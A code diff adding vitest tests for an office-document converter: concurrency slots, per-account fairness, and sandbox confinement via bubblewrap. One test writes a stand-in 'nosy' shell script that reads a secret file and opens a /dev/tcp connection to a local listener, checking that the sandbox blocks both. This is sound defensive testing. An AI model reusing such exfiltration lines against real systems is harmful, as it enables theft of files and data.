@@ -1,8 +1,12 @@
-import { chmodSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
+import { chmodSync, existsSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
+import { createServer } from 'node:http';
+import type { AddressInfo } from 'node:net';
 import { tmpdir } from 'node:os';
 import { join } from 'node:path';
+import { pathToFileURL } from 'node:url';
 import { afterEach, describe, expect, it } from 'vitest';
-import { CONVERSION_FAILED, CONVERSION_TIMED_OUT, CONVERTER_CLOSED, OfficeConverter } from './office-converter';
+import { linkingDocx, markerSvg, pdfText } from './office-fixtures';
+import { ACCOUNT_WAITING_MAX, CONVERSION_FAILED, CONVERSION_TIMED_OUT, CONVERTER_BUSY, CONVERTER_CLOSED, CONVERTER_UNCONFINED, OfficeConverter } from './office-converter';
 
 const dirs: string[] = [];
 const converters: OfficeConverter[] = [];
@@ -23,6 +27,28 @@ function fakeProgram(dir: string, body: string): string {
   writeFileSync(path, `#!/bin/sh\n${body}\n`);
   chmodSync(path, 0o755);
   return path;
+}
+
+/** A stand-in that takes `seconds` and writes a PDF stub holding its start and end times (ms). */
+function timedProgram(dir: string, seconds: number): string {
+  // The last two arguments are "--outdir <dir>" then the input; the output is <dir>/<base>.pdf.
+  return fakeProgram(
+    dir,
+    `for a; do last2=$prev; prev=$a; done
+start=$(date +%s%3N); sleep ${seconds}; end=$(date +%s%3N)
+printf '%%PDF-1 %s %s' "$start" "$end" > "$last2/$(basename "$prev" .txt).pdf"`,
+  );
+}
+
+function timesOf(output: string): { start: number; end: number } {
+  const [, start, end] = readFileSync(output, 'latin1').split(' ');
+  return { start: Number(start), end: Number(end) };
+}
+
+function input(dir: string, name: string): string {
+  const p = join(dir, name);
+  writeFileSync(p, 'x');
+  return p;
 }
 
 function converter(options: ConstructorParameters<typeof OfficeConverter>[0]): OfficeConverter {
@@ -47,29 +73,34 @@ describe('office converter', () => {
 
   it('runs no more conversions at once than it has slots', async () => {
     const dir = folder();
-    const log = join(dir, 'log');
-    // The last two arguments are "--outdir <dir>" then the input; the output is <dir>/<base>.pdf.
-    const program = fakeProgram(
-      dir,
-      `for a; do last2=$prev; prev=$a; done
-out="$last2/$(basename "$prev" .txt).pdf"
-echo start >> ${log}; sleep 0.3; printf '%%PDF-1' > "$out"; echo end >> ${log}`,
-    );
-    const c = converter({ workDir: join(dir, 'work'), program, slots: 2 });
-    const inputs = [1, 2, 3, 4].map((i) => {
-      const p = join(dir, `in_${i}.txt`);
-      writeFileSync(p, 'x');
-      return p;
-    });
-    const outs = await Promise.all(inputs.map((p) => c.convert(p, 'pdf', join(dir, 'out'))));
-    expect(outs.map((o) => o.endsWith('.pdf'))).toEqual([true, true, true, true]);
-    let open = 0;
+    const c = converter({ workDir: join(dir, 'work'), program: timedProgram(dir, 0.3), slots: 2 });
+    // Four accounts, so no account's own share is what limits them.
+    const inputs = [1, 2, 3, 4].map((i) => input(dir, `in_${i}.txt`));
+    const runs = (await Promise.all(inputs.map((p, i) => c.convert(p, 'pdf', join(dir, 'out'), `usr_${i}`)))).map(timesOf);
     let most = 0;
-    for (const line of readFileSync(log, 'utf8').trim().split('\n')) {
-      open += line === 'start' ? 1 : -1;
-      most = Math.max(most, open);
-    }
+    for (const run of runs) most = Math.max(most, runs.filter((other) => other.start < run.end && run.start < other.end).length);
     expect(most).toBe(2);
+  });
+
+  it("serves accounts in turn: a flood of one account waits behind another's single document", async () => {
+    const dir = folder();
+    const c = converter({ workDir: join(dir, 'work'), program: timedProgram(dir, 0.05), slots: 1 });
+    const flood = Array.from({ length: 6 }, (_, i) => c.convert(input(dir, `a_${i}.txt`), 'pdf', join(dir, 'out'), 'usr_a'));
+    const single = c.convert(input(dir, 'b_0.txt'), 'pdf', join(dir, 'out'), 'usr_b');
+    const ends = (await Promise.all([...flood, single])).map((out) => ({ out, end: timesOf(out).end })).sort((x, y) => x.end - y.end);
+    // The flood's first run had started; the other account's document goes right after it.
+    expect(ends.map((e) => e.out).indexOf(join(dir, 'out', 'b_0.pdf'))).toBe(1);
+  });
+
+  it('refuses more waiting conversions of one account than its share, and takes the others', async () => {
+    const dir = folder();
+    const c = converter({ workDir: join(dir, 'work'), program: timedProgram(dir, 0.05), slots: 1 });
+    const results = await Promise.allSettled(Array.from({ length: ACCOUNT_WAITING_MAX + 2 }, (_, i) => c.convert(input(dir, `a_${i}.txt`), 'pdf', join(dir, 'out'), 'usr_a')));
+    const other = await c.convert(input(dir, 'b.txt'), 'pdf', join(dir, 'out'), 'usr_b');
+    const refused = results.filter((r) => r.status === 'rejected').map((r) => (r.reason as Error).message);
+    // One runs at once, its share waits, the rest is refused.
+    expect(refused).toEqual([CONVERTER_BUSY]);
+    expect(other).toBe(join(dir, 'out', 'b.pdf'));
   });
 
   it.each([
@@ -96,4 +127,74 @@ echo start >> ${log}; sleep 0.3; printf '%%PDF-1' > "$out"; echo end >> ${log}`,
     c.close();
     await refused;
   });
+
+  it('converts nothing when the confining program is missing, and says why once in the log', async () => {
+    const dir = folder();
+    const lines: string[] = [];
+    const c = converter({ workDir: join(dir, 'work'), program: timedProgram(dir, 0), confiner: join(dir, 'no-bwrap'), warn: (line) => lines.push(line) });
+    await expect(c.convert(input(dir, 'a.txt'), 'pdf', join(dir, 'out'))).rejects.toThrow(CONVERTER_UNCONFINED);
+    await expect(c.convert(input(dir, 'b.txt'), 'pdf', join(dir, 'out'))).rejects.toThrow(CONVERTER_UNCONFINED);
+    expect(lines).toEqual(['office conversion refused: bubblewrap (bwrap) is not installed; run scripts/ensure-deps --office']);
+    expect(existsSync(join(dir, 'out', 'a.pdf'))).toBe(false);
+  });
+
+  it('confines a run even where no link was stripped: only its document, no network', async () => {
+    const dir = folder();
+    const hits: string[] = [];
+    const listener = createServer((req, res) => {
+      hits.push(String(req.url));
+      res.end('x');
+    });
+    await new Promise<void>((r) => listener.listen(0, '127.0.0.1', r));
+    try {
+      const port = (listener.address() as AddressInfo).port;
+      const secret = join(dir, 'secret.txt');
+      writeFileSync(secret, 'LOCALMARKER');
+      // A program that tries what a hostile document would make the suite do.
+      const program = join(dir, 'nosy');
+      writeFileSync(
+        program,
+        `#!/bin/bash
+for a; do last2=$prev; prev=$a; done
+out="$last2/$(basename "$prev" .txt).pdf"
+{ printf '%%PDF-1 '; cat "$prev"; cat ${secret} 2>/dev/null; } > "$out"
+(exec 3<>/dev/tcp/127.0.0.1/${port} && printf 'GET /nosy HTTP/1.0\r\n\r\n' >&3 && cat <&3 >/dev/null) 2>/dev/null || true
+`,
+      );
+      chmodSync(program, 0o755);
+      writeFileSync(join(dir, 'doc.txt'), 'DOCUMENT');
+      const out = await converter({ workDir: join(dir, 'work'), program }).convert(join(dir, 'doc.txt'), 'pdf', join(dir, 'out'));
+      expect(readFileSync(out, 'utf8')).toBe('%PDF-1 DOCUMENT');
+      expect(hits).toEqual([]);
+    } finally {
+      await new Promise((r) => listener.close(r));
+    }
+  });
+
+  it(
+    'lets the real suite reach neither the network nor files beside the document',
+    async () => {
+      const dir = folder();
+      const hits: string[] = [];
+      const listener = createServer((req, res) => {
+        hits.push(String(req.url));
+        res.end('x');
+      });
+      await new Promise<void>((r) => listener.listen(0, '127.0.0.1', r));
+      try {
+        const port = (listener.address() as AddressInfo).port;
+        writeFileSync(join(dir, 'marker.svg'), markerSvg('LOCALMARKER'));
+        const doc = join(dir, 'links.docx');
+        writeFileSync(doc, linkingDocx('正文', [`http://127.0.0.1:${port}/image.png`, pathToFileURL(join(dir, 'marker.svg')).href]));
+        const c = converter({ workDir: join(dir, 'work') });
+        const text = await pdfText(await c.convert(doc, 'pdf', join(dir, 'out')));
+        expect(text).toContain('正文');
+        expect(text).not.toContain('LOCALMARKER');
+        expect(hits).toEqual([]);
+      } finally {
+        await new Promise((r) => listener.close(r));
+      }
+    },
+    120_000,
+  );
 });
